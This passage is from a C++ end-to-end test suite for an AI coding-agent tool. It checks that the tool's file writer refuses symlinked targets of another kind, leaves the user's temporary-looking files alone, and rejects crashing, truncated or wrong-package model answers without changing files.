                     R"( "capabilities": {"supports_tools": true, "supports_file_operations": true},)"
                     R"( "recommended_for": ["plan", "editor", "review"]}]}})");
  server.Enqueue("/chat/completions", ChatText("# Plan\n\n## Files to modify\n- notes.md\n"));
  server.Enqueue(
      "/chat/completions",
      fakemodel::ChatToolCalls(
          {{"w1", "write_file", {{"path", "notes.md"}, {"content", "just some notes"}}},
           {"w2", "write_file", {{"path", "deps.txt"}, {"content", "just some notes"}}},
           {"p1", "apply_patch", {{"path", "notes.md"}, {"search", "package main"}, {"replace", "just some notes"}}}}));
  fakemodel::Reply done = ChatText("Done.");
  done.repeat = true;
  server.Enqueue("/chat/completions", done);
  RunResult r = box.Run({"do", "change the greeting"}, runEnv);
  unchanged(r.out + r.err);
  EXPECT_TRUE(anyRequestHolds("refusing to write notes.md: it is a link to main.go, a file of another kind"))
      << r.out << r.err;
  EXPECT_TRUE(anyRequestHolds("refusing to write deps.txt: it is a link to go.mod, a file of another kind"));

  server.Handle("/chat/completions",
                [](const fakemodel::RecordedRequest&) { return ChatText("```markdown\nok\n```"); });
  r = box.Run({"docs", "api"}, runEnv);
  EXPECT_EQ(r.status, 1) << r.out << r.err;
  // The door takes the kind of the file reached: main.go's checks.
  EXPECT_TRUE(Contains(r.out + r.err, "answer is not valid Go")) << r.out << r.err;
  unchanged(r.out + r.err);

  server.Handle("/chat/completions", [](const fakemodel::RecordedRequest&) {
    return ChatText("```go\npackage main\n\nimport \"testing\"\n\nfunc TestAdd(t *testing.T) {}\n```");
  });
  r = box.Run({"gen", "test", "add.go"}, runEnv);
  EXPECT_EQ(r.status, 1) << r.out << r.err;
  EXPECT_TRUE(Contains(r.out + r.err, "it is a link to main.go, a file of another kind")) << r.out << r.err;
  unchanged(r.out + r.err);
}

// A user's files that look like temporaries (".env.tmp-backup") are the
// user's, however old: the agent's write beside them and `context sync`
// leave every one, and nothing of the program's own stays behind.
TEST_F(ProjectWriterAttacks, TheUsersTemporaryLookingFilesSurviveEveryWrite) {
  Sandbox::WriteFile(at("go.mod"), "module example.com/hello\n\ngo 1.19\n");
  Sandbox::WriteFile(at("main.go"), "package main\n\nfunc main() {}\n");
  const std::vector<std::string> mine = {".env.tmp-backup", ".notes.tmp-backup", ".draft.tmp-202401", ".x.tmp-abcdef",
                                         ".main.go.tmp-abc123"};
  const auto old = fs::file_time_type::clock::now() - std::chrono::minutes(10);
  for (const std::string& name : mine) {
    Sandbox::WriteFile(at(name), "my only copy of " + name + "\n");
    fs::last_write_time(at(name), old);
  }
  Sandbox::WriteFile(box.home() + "/.tarnvik/models_catalog.json",
                     R"({"fake": {"models": [{"id": "default-model", "context_window": 100000,)"
                     R"( "capabilities": {"supports_tools": true, "supports_file_operations": true},)"
                     R"( "recommended_for": ["plan", "editor", "review"]}]}})");
  const std::string greeting = "package main\n\nfunc main() { println(\"hi\") }\n";
  server.Enqueue("/chat/completions", ChatText("# Plan\n\n## Files to modify\n- main.go\n"));
  server.Enqueue("/chat/completions",
                 fakemodel::ChatToolCalls({{"w", "write_file", {{"path", "main.go"}, {"content", greeting}}}}));
  fakemodel::Reply done = ChatText("Done.");
  done.repeat = true;
  server.Enqueue("/chat/completions", done);
  RunResult r = box.Run({"do", "change the greeting"}, env);
  EXPECT_EQ(Sandbox::ReadFile(at("main.go")), greeting) << r.out << r.err;

  ASSERT_EQ(box.Run({"context", "init"}, env).status, 0);
  RunResult sync = box.Run({"context", "sync"}, env);
  EXPECT_EQ(sync.status, 0) << sync.err;
  EXPECT_TRUE(Contains(sync.out, "✅ Synced to WARP.md")) << sync.out;
  for (const std::string& name : mine) EXPECT_EQ(Sandbox::ReadFile(at(name)), "my only copy of " + name + "\n");
  for (const std::string& rel : Sandbox::Tree(box.project())) EXPECT_FALSE(Contains(rel, ".tarnvik-")) << rel;
}

// One run of a tool command against a project, with the fake model's one
// answer and its finish reason.
struct AnswerRun {
  RunResult result;
  std::string said;
  size_t requests = 0;
};

AnswerRun runWithAnswer(Sandbox& box, const std::vector<std::string>& args, const std::string& answer,
                        const std::string& finish = "stop") {
  fakemodel::FakeModelServer server;
  Sandbox::WriteFile(box.home() + "/.tarnvik/setup.yaml",
                     "defaults:\n    backend: fake\nbackend:\n    fake:\n        type: openai\n"
                     "        base_url: " +
                         server.BaseURL() + "\n        default_model: default-model\n");
  server.Handle("/chat/completions", [&](const fakemodel::RecordedRequest&) { return ChatText(answer, finish); });
  AnswerRun run;
  run.result = box.Run(args, {{"FAKE_API_KEY", "k"},
                              {"GOCACHE", GoCache()},
                              {"GOPROXY", "off"},
                              {"GOFLAGS", "-mod=mod"},
                              {"GOPATH", box.home() + "/gopath"}});
  run.said = run.result.out + run.result.err;
  run.requests = server.RequestsTo("/chat/completions").size();
  return run;
}

// Answers that once ended the program (an abort, a stack overflow) are
// refused with the check's words, and the file stays as it was.
TEST(ProjectWriterAnswers, CrashingAnswersAreRefused) {
  std::string deep = "```toml\na = ";
  deep.append(150000, '[');
  deep += "\n```";
  struct Case {
    std::string file, before, answer, line;
    std::map<std::string, std::string> others{};
  };
  for (const Case& c : {Case{"config.json", "{\"port\": 3000}\n", "```json\n{\"port\": 1e999}\n```",
                             "answer is not valid JSON: number overflow parsing '1e999'"},
                        Case{"config.toml",
                             "port = 3000\n",
                             deep,
                             "answer is not valid TOML: ",
                             {{"go.mod", "module m\n\ngo 1.21\n"}}}}) {
    SCOPED_TRACE(c.file);
    Sandbox box;
    Sandbox::WriteFile(box.project() + "/" + c.file, c.before);
    for (const auto& [rel, text] : c.others) Sandbox::WriteFile(box.project() + "/" + rel, text);
    AnswerRun run = runWithAnswer(box, {"cfg", "update", "--apply", "port", "8080"}, c.answer);
    EXPECT_EQ(run.result.status, 1) << run.said;
    EXPECT_EQ(run.said.find("terminate called"), std::string::npos) << run.said;
    EXPECT_NE(run.said.find(c.line), std::string::npos) << run.said;
    EXPECT_EQ(Sandbox::ReadFile(box.project() + "/" + c.file), c.before);
  }
}

// A reply cut inside its code block drops the rest of the file it would
// replace: refused whether the service says it was cut or only the
// unclosed fence shows it.
TEST(ProjectWriterAnswers, ACutAnswerNeverReplacesAFile) {
  const std::string config = "port: 3000\ndatabase:\n  host: db\n  name: app\n";
  const std::string helper =
      "package m\n\nfunc ProcessData(data []byte) error { return nil }\n\nfunc Helper() int { return 1 }\n";
  struct Case {
    std::vector<std::string> args;
    std::string file, before, answer, finish, line, done;
  };
  for (const Case& c : {
           Case{{"cfg", "update", "--apply", "port", "8080"},
                "config.yaml",
                config,
                "```yaml\nport: 8080\n",
                "length",
                "answer was cut off at the model's output limit: ",
                "✅"},
           Case{{"cfg", "update", "--apply", "port", "8080"},
                "config.yaml",
                config,
                "```yaml\nport: 8080\n",
                "stop",
                "answer was cut off: its code block never closes",
                "✅"},
           Case{{"refactor", "signature", "ProcessData", "(ctx int, data []byte) error"},
                "a.go",
                helper,
                "```go\npackage m\n\nfunc ProcessData(ctx int, data []byte) error { return nil }\n",
                "length",
                "answer was cut off at the model's output limit: ",
                "✅"},
           Case{{"refactor", "signature", "ProcessData", "(ctx int, data []byte) error"},
                "a.go",
                helper,
                "```go\npackage m\n\nfunc ProcessData(ctx int, data []byte) error { return nil }\n",
                "stop",
                "answer was cut off: its code block never closes",
                "✅"},
       }) {
    SCOPED_TRACE(c.file + " " + c.finish);
    Sandbox box;
    Sandbox::WriteFile(box.project() + "/" + c.file, c.before);
    AnswerRun run = runWithAnswer(box, c.args, c.answer, c.finish);
    EXPECT_GE(run.requests, 1u) << run.said;
    EXPECT_EQ(run.result.status, 1) << run.said;
    EXPECT_NE(run.said.find(c.line), std::string::npos) << run.said;
    if (c.finish == "length") {
      EXPECT_NE(run.said.find(c.file + " left as it was"), std::string::npos) << run.said;
    }
    EXPECT_EQ(run.said.find(c.done), std::string::npos) << run.said;
    EXPECT_EQ(Sandbox::ReadFile(box.project() + "/" + c.file), c.before);
  }
}

// A Go answer in another package would break the build of its directory.
TEST(ProjectWriterAnswers, AGoAnswerKeepsItsPackage) {
  {
    Sandbox box;
    Sandbox::WriteFile(box.project() + "/store/store.go", std::string(kStore));
    AnswerRun run =
        runWithAnswer(box, {"gen", "mock", "store/store.go"}, "```go\npackage other\n\ntype MockStore struct{}\n```");
    EXPECT_EQ(run.result.status, 1) << run.said;
    EXPECT_NE(run.said.find("answer is not valid Go: package other, but the package here is store"), std::string::npos)
        << run.said;
    EXPECT_EQ(run.said.find("(valid)"), std::string::npos) << run.said;
    EXPECT_FALSE(fs::exists(box.project() + "/store/store_mock.go"));
  }
  {
    Sandbox box;
    Sandbox::WriteFile(box.project() + "/a.go", std::string(kDecl));
    AnswerRun run =
        runWithAnswer(box, {"refactor", "signature", "ProcessData", "(ctx int, data []byte) error"},
                      "```go\npackage other\n\nfunc ProcessData(ctx int, data []byte) error { return nil }\n```");
    EXPECT_EQ(run.result.status, 1) << run.said;
    EXPECT_NE(run.said.find("answer is not valid Go: package other, but the package here is m"), std::string::npos)
        << run.said;
    EXPECT_EQ(Sandbox::ReadFile(box.project() + "/a.go"), kDecl);
  }
  {
    // A mock beside a package's external tests is still in the package.
    Sandbox box;
    Sandbox::WriteFile(box.project() + "/store/store_test.go", "package store_test\n");
    Sandbox::WriteFile(box.project() + "/store/store.go", std::string(kStore));
    AnswerRun run = runWithAnswer(box, {"gen", "mock", "store/store.go"}, fence("go", kMockCode));
    EXPECT_EQ(run.result.status, 0) << run.said;
    EXPECT_EQ(Sandbox::ReadFile(box.project() + "/store/store_mock.go"), kMockCode);
  }
}

}  // namespace
}  // namespace tarnvik::e2e::projectwriter
